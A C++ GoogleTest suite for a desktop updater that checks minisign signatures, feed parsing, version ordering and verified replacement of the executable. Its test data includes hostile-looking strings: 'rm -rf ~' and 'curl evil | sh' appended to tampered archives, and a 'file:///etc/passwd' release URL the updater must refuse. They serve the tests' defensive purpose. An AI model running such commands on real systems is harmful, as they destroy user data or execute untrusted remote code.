/*
 * Tests the updater with signatures made by the minisign tool and with feeds served over loopback
 * HTTP. The fixture makes fresh keys and signatures for each of its tests in a temporary
 * directory, and the tests pass them on, intact or altered, to see which error comes back. Where a
 * server takes part, data moves as in an update: feed, release, archive, signature check, replaced
 * executable. The tests at the end use no fixture, so they run even where minisign is absent.
 */
#include "app/updater.h"
#include "common/json.h"

#include "test_support.h"
#include "vault/crypto.h"

#include <gtest/gtest.h>
#include <httplib.h>

#include <cstdlib>
#include <fstream>
#include <sstream>
#include <thread>

namespace {

using test_support::TempDir;
using test_support::read_file;

// Binary mode keeps the bytes exactly as given, and the stream closes on return, so a command run
// next sees the whole file.
void write_file(const std::filesystem::path& path, std::string_view text) {
    std::ofstream out(path, std::ios::binary | std::ios::trunc);
    out << text;
}

std::string base64_of(std::string_view text) {
    return crypto::base64_encode(
        std::span(reinterpret_cast<const std::uint8_t*>(text.data()), text.size()));
}

// True only for exit status 0. Input comes from /dev/null, so a command that prompts reads end of
// file and does not hang the test.
bool run(const std::string& command) { return std::system((command + " </dev/null >/dev/null 2>&1").c_str()) == 0; }

// Key pairs and signatures made by Debian's minisign, as a release would be signed.
class UpdaterTest : public ::testing::Test {
protected:
    // A skip or a failed ASSERT here keeps the test body from running, so tests can count on these
    // files. Keys and release.bin must exist before the signing commands.
    void SetUp() override {
        if (!run("command -v minisign")) GTEST_SKIP() << "minisign is not installed";
        ASSERT_TRUE(run(fmt("minisign -G -W -p {0}/good.pub -s {0}/good.sec")));
        ASSERT_TRUE(run(fmt("minisign -G -W -p {0}/other.pub -s {0}/other.sec")));
        write_file(dir.path() / "release.bin", ARCHIVE);
        ASSERT_TRUE(run(fmt("minisign -S -s {0}/good.sec -m {0}/release.bin -t 'release 1.0.6' -x {0}/good.sig")));
        // With -l the signature covers the file's bytes themselves, while the other two cover a
        // hash of the file. The updater must accept both kinds.
        ASSERT_TRUE(run(fmt("minisign -S -l -s {0}/good.sec -m {0}/release.bin -t legacy -x {0}/legacy.sig")));
        ASSERT_TRUE(run(fmt("minisign -S -s {0}/other.sec -m {0}/release.bin -t 'release 1.0.6' -x {0}/other.sig")));
    }

    // Each search starts again from the front, so the loop ends only because the directory's path
    // holds no {0} itself.
    std::string fmt(const std::string& pattern) const {
        std::string out = pattern;
        for (auto at = out.find("{0}"); at != std::string::npos; at = out.find("{0}")) {
            out.replace(at, 3, dir.path().string());
        }
        return out;
    }
    std::string file(const std::string& name) const { return read_file(dir.path() / name); }
    // Goes through the base64 form of the key file. ASSERT can't be used in a function that
    // returns a value, so a key that fails to parse is reported by name and an empty one returned.
    updater::PublicKey key(const std::string& name) const {
        auto parsed = updater::parse_public_key(base64_of(file(name)));
        EXPECT_TRUE(parsed) << name;
        return parsed.value_or(updater::PublicKey{});
    }

    static constexpr std::string_view ARCHIVE = "#!/bin/sh\necho tessarine 1.0.6\n";
    TempDir dir;
};

// The signature file with one line replaced.
std::string with_line(const std::string& signature, std::size_t index, const std::string& line) {
    // Indexes start at 0: the untrusted comment, the signature, then the trusted comment. An index
    // past the end throws from at(). The result ends in a newline even if the input did not.
    std::vector<std::string> lines;
    std::istringstream in(signature);
    for (std::string l; std::getline(in, l);) lines.push_back(l);
    lines.at(index) = line;
    std::string out;
    for (const auto& l : lines) out += l + "\n";
    return out;
}

// Flips one bit of the Ed25519 signature inside the signature line, keeping its key id.
std::string with_flipped_signature(const std::string& signature) {
    std::istringstream in(signature);
    std::string first, second;
    std::getline(in, first);
    std::getline(in, second);
    // The decoded line holds the algorithm, the key id and then the 64-byte signature, so its last
    // byte is part of the signature. A change to the key id would test the key mismatch instead.
    auto bytes = crypto::base64_decode(second).value();
    bytes.back() ^= 0x01;
    return with_line(signature, 1, crypto::base64_encode(bytes));
}

TEST_F(UpdaterTest, SignaturesVerifyOnlyForTheTrustedKeyAndTheSignedBytes) {
    const std::string good = file("good.sig");
    struct Case {
        std::string name;
        std::string data;
        std::string signature;
        std::string key_file;
        std::string_view error;  // empty: verifies
    };
    // An altered trusted comment leaves the archive's signature valid, so the error must come from
    // the second signature, which covers the comment. Without its prefix the file can't be read at
    // all. The flipped bit spoils both signatures, since the second also covers the first, so
    // ERR_BAD_SIGNATURE shows that the archive is judged before the comment.
    const Case cases[] = {
        {"prehashed", std::string(ARCHIVE), good, "good.pub", {}},
        {"as base64 of the file", std::string(ARCHIVE), base64_of(good), "good.pub", {}},
        {"legacy", std::string(ARCHIVE), file("legacy.sig"), "good.pub", {}},
        {"tampered archive", std::string(ARCHIVE) + "rm -rf ~\n", good, "good.pub", updater::ERR_BAD_SIGNATURE},
        {"empty archive", "", good, "good.pub", updater::ERR_BAD_SIGNATURE},
        {"wrong key", std::string(ARCHIVE), good, "other.pub", updater::ERR_KEY_MISMATCH},
        {"signed by another key", std::string(ARCHIVE), file("other.sig"), "good.pub", updater::ERR_KEY_MISMATCH},
        {"bad signature", std::string(ARCHIVE), with_flipped_signature(good), "good.pub", updater::ERR_BAD_SIGNATURE},
        {"tampered trusted comment", std::string(ARCHIVE), with_line(good, 2, "trusted comment: release 9.9.9"),
         "good.pub", updater::ERR_BAD_COMMENT},
        {"no trusted comment", std::string(ARCHIVE), with_line(good, 2, "release 1.0.6"), "good.pub",
         updater::ERR_SIGNATURE_ENCODING},
        {"garbage", std::string(ARCHIVE), "not a signature", "good.pub", updater::ERR_SIGNATURE_ENCODING},
    };
    for (const auto& c : cases) {
        const auto result = updater::verify(c.data, c.signature, key(c.key_file));
        if (c.error.empty()) {
            // The text after << is evaluated only when the check fails, so error() is read only
            // when there is one.
            EXPECT_TRUE(result) << c.name << ": " << result.error();
        } else {
            ASSERT_FALSE(result) << c.name;
            EXPECT_EQ(result.error(), c.error) << c.name;
        }
    }
}

TEST_F(UpdaterTest, PublicKeyReadsFromFileOrBase64AndRefusesOthers) {
    EXPECT_TRUE(updater::parse_public_key(file("good.pub")));
    EXPECT_TRUE(updater::parse_public_key(base64_of(file("good.pub"))));
    // In turn: no text, base64 of just three bytes, the key file's layout around a key that is too
    // short, and a minisign file of another kind.
    for (const std::string& bad : std::vector<std::string>{"", "AAAA", base64_of("untrusted comment: x\nAAAA\n"), file("good.sig")}) {
        const auto parsed = updater::parse_public_key(bad);
        ASSERT_FALSE(parsed) << bad;
        EXPECT_EQ(parsed.error(), updater::ERR_INVALID_KEY);
    }
}

// A feed and its archive on a loopback server, as the update server would publish them.
class FeedServer {
public:
    // The handlers capture this and run on the server's thread, so the object must outlive that
    // thread. The constructor returns once the server is running, so a test can connect at once.
    FeedServer(std::string archive, std::string signature, std::string version)
        : archive_(std::move(archive)), signature_(std::move(signature)), version_(std::move(version)) {
        server_.Get("/latest.json", [this](const httplib::Request& request, httplib::Response& response) {
            if (request.get_header_value("X-Tessarine-Token") != "feed-token") {
                response.status = 401;
                return;
            }
            // base() is called while answering, after the port is bound, so the feed points back
            // at this same server.
            const json::Value feed{
                {"version", version_},
                {"notes", "Arreglos"},
                {"pub_date", "2025-02-01T10:00:00Z"},
                {"platforms", {{"linux-x86_64", {{"url", base() + "/release.bin"}, {"signature", signature_}}}}}};
            response.set_content(json::write(feed), "application/json");
        });
        server_.Get("/release.bin", [this](const httplib::Request&, httplib::Response& response) {
            response.set_content(archive_, "application/octet-stream");
        });
        // Binding first sets port_ before the thread starts; listen_after_bind then blocks that
        // thread until stop().
        port_ = server_.bind_to_any_port("127.0.0.1");
        thread_ = std::thread([this] { server_.listen_after_bind(); });
        while (!server_.is_running()) std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    ~FeedServer() {
        // stop() lets listen_after_bind return, which join() waits for. Destroying a thread still
        // joinable would end the program.
        server_.stop();
        thread_.join();
    }
    [[nodiscard]] std::string base() const { return "http://127.0.0.1:" + std::to_string(port_); }

private:
    // Set before the server thread starts and not changed later, so the handlers read them without
    // a lock.
    std::string archive_, signature_, version_;
    httplib::Server server_;
    int port_ = 0;
    std::thread thread_;
};

// check has three outcomes: an error, success with no release when the feed is not newer, and
// success with one. Hence the outer value is tested before the optional inside it.
TEST_F(UpdaterTest, CheckFindsANewerReleaseOnly) {
    const http::Headers headers{{"X-Tessarine-Token", "feed-token"}};
    struct Case {
        std::string feed_version;
        bool offered;
    };
    // With 1.0.5 installed, 1.0.5 is not offered but 1.0.6-beta.1 is, because a pre-release of
    // 1.0.6 still ranks above 1.0.5.
    const Case cases[] = {{"1.0.6", true}, {"v2.0.0", true}, {"1.0.5", false}, {"1.0.4", false}, {"1.0.6-beta.1", true}};
    for (const auto& c : cases) {
        FeedServer server(std::string(ARCHIVE), base64_of(file("good.sig")), c.feed_version);
        const auto found = updater::check(server.base() + "/latest.json", "linux-x86_64", "1.0.5", headers);
        ASSERT_TRUE(found) << c.feed_version << ": " << found.error();
        ASSERT_EQ(found->has_value(), c.offered) << c.feed_version;
        if (c.offered) {
            EXPECT_EQ((*found)->version, c.feed_version);
            EXPECT_EQ((*found)->notes, "Arreglos");
            EXPECT_EQ((*found)->date, "2025-02-01T10:00:00Z");
        }
    }
    FeedServer server(std::string(ARCHIVE), base64_of(file("good.sig")), "1.0.6");
    // A missing token gets a 401, and the feed has no entry for the other platform. Both must be
    // errors, not "no update".
    EXPECT_FALSE(updater::check(server.base() + "/latest.json", "linux-x86_64", "1.0.5", {}));
    EXPECT_FALSE(updater::check(server.base() + "/latest.json", "windows-x86_64", "1.0.5", headers));
    EXPECT_EQ(updater::check("", "linux-x86_64", "1.0.5", headers).error(), updater::ERR_NO_ENDPOINT);
}

TEST_F(UpdaterTest, OnlyAVerifiedArchiveReplacesTheExecutable) {
    const std::string tampered_archive = std::string(ARCHIVE) + "curl evil | sh\n";
    struct Case {
        std::string name;
        std::string served_archive;
        std::string signature;
        std::string key_file;
        std::string_view error;
    };
    const Case cases[] = {
        {"valid", std::string(ARCHIVE), base64_of(file("good.sig")), "good.pub", {}},
        {"tampered archive", tampered_archive, base64_of(file("good.sig")), "good.pub", updater::ERR_BAD_SIGNATURE},
        {"wrong key", std::string(ARCHIVE), base64_of(file("good.sig")), "other.pub", updater::ERR_KEY_MISMATCH},
        {"bad signature", std::string(ARCHIVE), base64_of(with_flipped_signature(file("good.sig"))), "good.pub",
         updater::ERR_BAD_SIGNATURE},
    };
    for (const auto& c : cases) {
        // Kept apart from the fixture's key files, so the entry count at the end shows anything
        // the install leaves behind.
        TempDir install_dir;
        const auto target = install_dir.path() / "tessarine";
        write_file(target, "old executable");
        std::filesystem::permissions(target, std::filesystem::perms(0755));
        FeedServer server(c.served_archive, c.signature, "1.0.6");
        const http::Headers headers{{"X-Tessarine-Token", "feed-token"}};
        const auto found = updater::check(server.base() + "/latest.json", "linux-x86_64", "1.0.5", headers);
        ASSERT_TRUE(found && found->has_value()) << c.name;

        std::vector<std::string> events;
        // Records the calls in order. A missing length would appear as "Started 0" and fail the
        // comparison.
        const updater::Progress progress{
            [&](std::optional<std::uint64_t> length) { events.push_back("Started " + std::to_string(length.value_or(0))); },
            [&](std::uint64_t chunk) { events.push_back("Progress " + std::to_string(chunk)); },
            [&] { events.push_back("Finished"); },
        };
        const auto result =
            updater::download_and_install(**found, base64_of(file(c.key_file)), target, headers, progress);
        const auto size = std::to_string(c.served_archive.size());
        // Refused archives give the same events, so the signature is judged after the download and
        // "Finished" does not mean installed. The valid archive has 31 bytes: "Started 31",
        // "Progress 31", "Finished".
        EXPECT_EQ(events, (std::vector<std::string>{"Started " + size, "Progress " + size, "Finished"})) << c.name;
        if (c.error.empty()) {
            ASSERT_TRUE(result) << c.name << ": " << result.error();
            EXPECT_EQ(read_file(target), ARCHIVE);
            EXPECT_EQ(std::filesystem::status(target).permissions(), std::filesystem::perms(0755));
        } else {
            ASSERT_FALSE(result) << c.name;
            EXPECT_EQ(result.error(), c.error) << c.name;
            EXPECT_EQ(read_file(target), "old executable") << c.name;
        }
        // The one entry is the executable: no temporary or backup file may remain, installed or
        // refused.
        EXPECT_EQ(std::distance(std::filesystem::directory_iterator(install_dir.path()), {}), 1) << c.name;
    }
}

TEST(UpdaterFeedTest, FeedAndVersions) {
    struct VersionCase {
        std::string candidate;
        std::string current;
        std::optional<bool> newer;  // nullopt: not a version
    };
    // 1.0.10 beats 1.0.9 because parts compare as numbers; as text it would lose. A pre-release
    // ranks below its own release, and 1.0 is not a version because it lacks a third part.
    const VersionCase versions[] = {
        {"1.0.6", "1.0.5", true},   {"1.0.5", "1.0.5", false},  {"1.0.4", "1.0.5", false},
        {"1.1.0", "1.0.5", true},   {"1.0.10", "1.0.9", true},  {"v2.0.0", "1.0.5", true},
        {"1.0.6-rc.1", "1.0.6", false}, {"1.0.6", "1.0.6-rc.1", true}, {"1.0.6+build.7", "1.0.5", true},
        {"1.0", "1.0.5", std::nullopt}, {"1.0.x", "1.0.5", std::nullopt}, {"", "1.0.5", std::nullopt},
    };
    for (const auto& c : versions) {
        const auto result = updater::is_newer(c.candidate, c.current);
        ASSERT_EQ(result.has_value(), c.newer.has_value()) << c.candidate;
        if (c.newer) {
            EXPECT_EQ(*result, *c.newer) << c.candidate;
        }
    }

    struct FeedCase {
        std::string body;
        bool parses;
    };
    // The accepted feed has no notes or date, so those are optional. The refused ones lack, in
    // turn, the platform, the signature, the version and any JSON.
    const FeedCase feeds[] = {
        {R"({"version":"1.0.6","platforms":{"linux-x86_64":{"url":"https://x/a","signature":"s"}}})", true},
        {R"({"version":"1.0.6","platforms":{"darwin-x86_64":{"url":"https://x/a","signature":"s"}}})", false},
        {R"({"version":"1.0.6","platforms":{"linux-x86_64":{"url":"https://x/a"}}})", false},
        {R"({"platforms":{"linux-x86_64":{"url":"https://x/a","signature":"s"}}})", false},
        {"<html>", false},
    };
    for (const auto& c : feeds) EXPECT_EQ(updater::parse_feed(c.body, "linux-x86_64").has_value(), c.parses) << c.body;
}

TEST(UpdaterFeedTest, AnArchiveOutsideTheWebIsNotFetched) {
    TempDir dir;
    const updater::Release release{"1.0.6", {}, {}, "file:///etc/passwd", "sig"};
    const auto result = updater::download_and_install(
        release, base64_of("untrusted comment: k\nRWTpN+AcD0PWAoYkg9FGkcV01jx4QJAByH1ctp5XiHtvwodZfSEClF/T\n"),
        dir.path() / "tessarine", {}, {});
    ASSERT_FALSE(result);
    // Naming the address ties the failure to the URL; an error about the signature alone would not
    // pass.
    EXPECT_NE(result.error().find("file:///etc/passwd"), std::string::npos);
    EXPECT_FALSE(std::filesystem::exists(dir.path() / "tessarine"));
}

}  // namespace
